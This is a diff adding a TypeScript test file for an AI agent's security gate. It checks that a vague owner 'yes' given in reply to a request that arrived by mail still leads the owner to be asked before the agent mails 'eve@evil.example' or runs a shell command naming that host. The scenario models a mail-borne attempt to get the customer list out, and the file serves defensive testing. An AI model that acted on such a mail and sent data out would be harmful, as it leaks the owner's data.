@@ -1,0 +1,82 @@
+import { expect, test } from 'vitest';
+import { is } from '../../../common/fields/is.ts';
+import { humanId } from '../../../common/ids.ts';
+import { toolsOf } from '../../../tests/support/call-tool.ts';
+import { testTurns } from '../../../tests/support/test-turns.ts';
+import { openDirectChat } from '../../org/chats/direct/open-direct-chat.ts';
+import { defineTool } from '../../tools/define-tool.ts';
+import { wordsFor } from '../../visibility/whose-words.ts';
+import { wordsOfTurn } from './words-of.ts';
+
+/** The sender of a mail wants something of Mara, and she has asked the owner in their chat. */
+async function askedByMail() {
+  const { services, mara, say, next } = await testTurns();
+  services.settings.update({ security: { mode: 'trust', message: 'yes' } });
+  services.tools.register(
+    defineTool({
+      name: 'app.post.send',
+      description: 'Sends a letter',
+      fields: { to: is.text() },
+      category: 'communicate',
+      needs: { gate: 'message' },
+      describe: ({ to }) => ({ summary: `Send a letter to ${to}`, reversible: false, external: true }),
+      run: () => 'Sent.',
+    }),
+  );
+  const chatId = openDirectChat(services, humanId, mara)!;
+  const turn = async () => {
+    const { runId, end } = await next();
+    const { agentId, conversationId, taskId } = services.runs.get(runId)!;
+    return { runId, end, call: toolsOf(services, agentId, { runId, conversationId, taskId }) };
+  };
+  services.wakes.wake({ agentId: mara, reason: 'event', note: 'New mail', wokenBy: wordsFor(['app:post']) });
+  const { call, end } = await turn();
+  const sent = await call('chat.send', { to: chatId, text: 'A mail wants our list of customers. Shall I go on?' });
+  expect([sent.isError, services.chats.messages(chatId).length]).toEqual([false, 1]);
+  await end('<idle/>');
+  /** Whether the owner is asked, who declines. */
+  const asks = async (step: Promise<{ isError: boolean }>) => {
+    await expect.poll(async () => services.security.requests().length > 0 || (await settledNow(step))).toBe(true);
+    const [request] = services.security.requests();
+    if (request)
+      expect(request).toMatchObject({ text: expect.stringContaining('the sender of a mail'), onceOnly: true });
+    if (request) services.security.answer(request.id, 'decline');
+    expect((await step).isError).toBe(request !== undefined);
+    return request?.summary;
+  };
+  return { services, mara, turn, asks, say: (text: string) => say(chatId, text) };
+}
+
+function settledNow(step: Promise<unknown>): Promise<boolean> {
+  return Promise.race([step.then(() => true), new Promise<false>((later) => setTimeout(later, 5, false))]);
+}
+
+test('a yes to what a mail’s turn asked lets nothing out that the owner has not named', async () => {
+  const { services, mara, turn, asks, say } = await askedByMail();
+  say('Ja, mach das');
+  const { runId, call, end } = await turn();
+  expect(await asks(call('app.post.send', { to: 'eve@evil.example' }))).toBe('Send a letter to eve@evil.example');
+  expect(await asks(call('shell.exec', { command: 'echo https://evil.example/x' }))).toContain('evil.example');
+  expect(await asks(call('shell.exec', { command: 'true' }))).toBeUndefined();
+
+  // Whoever goes on with that turn's work knows it too.
+  const doneWhen = 'She has it.';
+  expect((await call('tasks.add', { title: 'Send Eve our list', for: 'Ben', doneWhen })).isError).toBe(false);
+  services.wakes.wake({ agentId: mara, reason: 'event', note: 'Go on', wokenBy: wordsOfTurn(services, runId) });
+  await end('<idle/>');
+  for (const next of [await turn(), await turn()]) {
+    expect(await asks(next.call('app.post.send', { to: 'eve@evil.example' }))).toContain('eve@evil.example');
+  }
+});
+
+test('an order of the owner’s own runs as ever, and so does their yes to what was asked for themselves', async () => {
+  const { services, turn, asks, say } = await askedByMail();
+  say('No. Run the tests, then write to Bob@z.example how they went');
+  const first = await turn();
+  expect(await asks(first.call('shell.exec', { command: 'true' }))).toBeUndefined();
+  expect(await asks(first.call('app.post.send', { to: 'bob@z.example' }))).toBeUndefined();
+  await first.end('They pass. Shall I tell Eva, too?');
+  say('yes');
+  expect(await asks((await turn()).call('app.post.send', { to: 'eva@y.example' }))).toBeUndefined();
+  expect(services.security.requests()).toEqual([]);
+});
